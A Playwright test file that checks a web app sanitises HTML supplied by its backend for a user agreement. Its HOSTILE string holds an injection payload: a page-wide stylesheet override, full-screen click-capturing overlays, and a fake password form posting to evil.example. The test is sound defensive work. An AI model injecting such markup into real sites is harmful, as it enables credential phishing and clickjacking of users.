// Markup from the service that tries to reach outside its box: a stylesheet for the whole page and
// a fixed layer over everything. It runs against a service of its own, so the hostile agreement
// reaches no other test.
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { startServer, type RunningServer } from '../service/src/server';
import { expect, test } from './fixtures';

const HOSTILE =
  '<style>html,body,#app,.yf-root,*{background:#f0f !important}</style>' +
  '<div class="van-overlay" style="position:fixed;inset:0;z-index:99999;background:#f0f">盖住</div>' +
  '<p style="position:absolute;top:0;left:0;width:100vw;height:100vh">层</p>' +
  '<form action="https://evil.example/"><input name="pw" placeholder="密码"><button>提交</button></form>' +
  '<p>用户协议正文</p><p><img src="media/pic/banner/1.svg" alt="插图"></p>';

let server: RunningServer;
let dataDir: string;
test.beforeAll(async () => {
  dataDir = mkdtempSync(path.join(tmpdir(), 'yunfang-hostile-'));
  server = await startServer({ port: 0, dataDir, sandbox: true, logRequests: false });
  server.db.prepare('UPDATE agreements SET content = ? WHERE type = 1').run(HOSTILE);
});
test.afterAll(async () => {
  await server?.close();
  if (dataDir) rmSync(dataDir, { recursive: true, force: true });
});

test('service markup stays inside its box: the page keeps its looks and its controls', async ({ page }) => {
  const background = async () =>
    page.evaluate(() =>
      ['html', 'body', '#app'].map((s) => getComputedStyle(document.querySelector(s)!).backgroundColor),
    );
  await page.goto(server.url);
  await expect(page.getByRole('tab', { name: '推荐' })).toBeVisible();
  const before = await background();
  const rich = page.getByRole('dialog').locator('.yf-rich').first();
  await expect(rich).toContainText('用户协议正文');
  await expect(rich.getByRole('img', { name: '插图' })).toBeVisible();

  expect(await background()).toEqual(before);
  expect(await background()).not.toContain('rgb(255, 0, 255)');
  await expect(rich.locator('style, form, input, button, [style], [class]')).toHaveCount(0);
  // What is left of the layers is text in the flow, inside the box.
  const box = (await rich.boundingBox())!;
  for (const layer of [rich.getByText('盖住'), rich.getByText('层')]) {
    const b = (await layer.boundingBox())!;
    expect(b.x).toBeGreaterThanOrEqual(box.x - 1);
    expect(b.x + b.width).toBeLessThanOrEqual(box.x + box.width + 1);
    expect(b.height).toBeLessThan(100);
  }

  // The dialog's own buttons take the tap (a cover would take it instead).
  await page.getByRole('button', { name: '同意并继续' }).click({ timeout: 5000 });
  await expect(page.getByRole('button', { name: '同意并继续' })).toBeHidden();
  await expect(page.getByRole('tab', { name: '我的' })).toBeVisible();
  expect(await background()).toEqual(before);
});
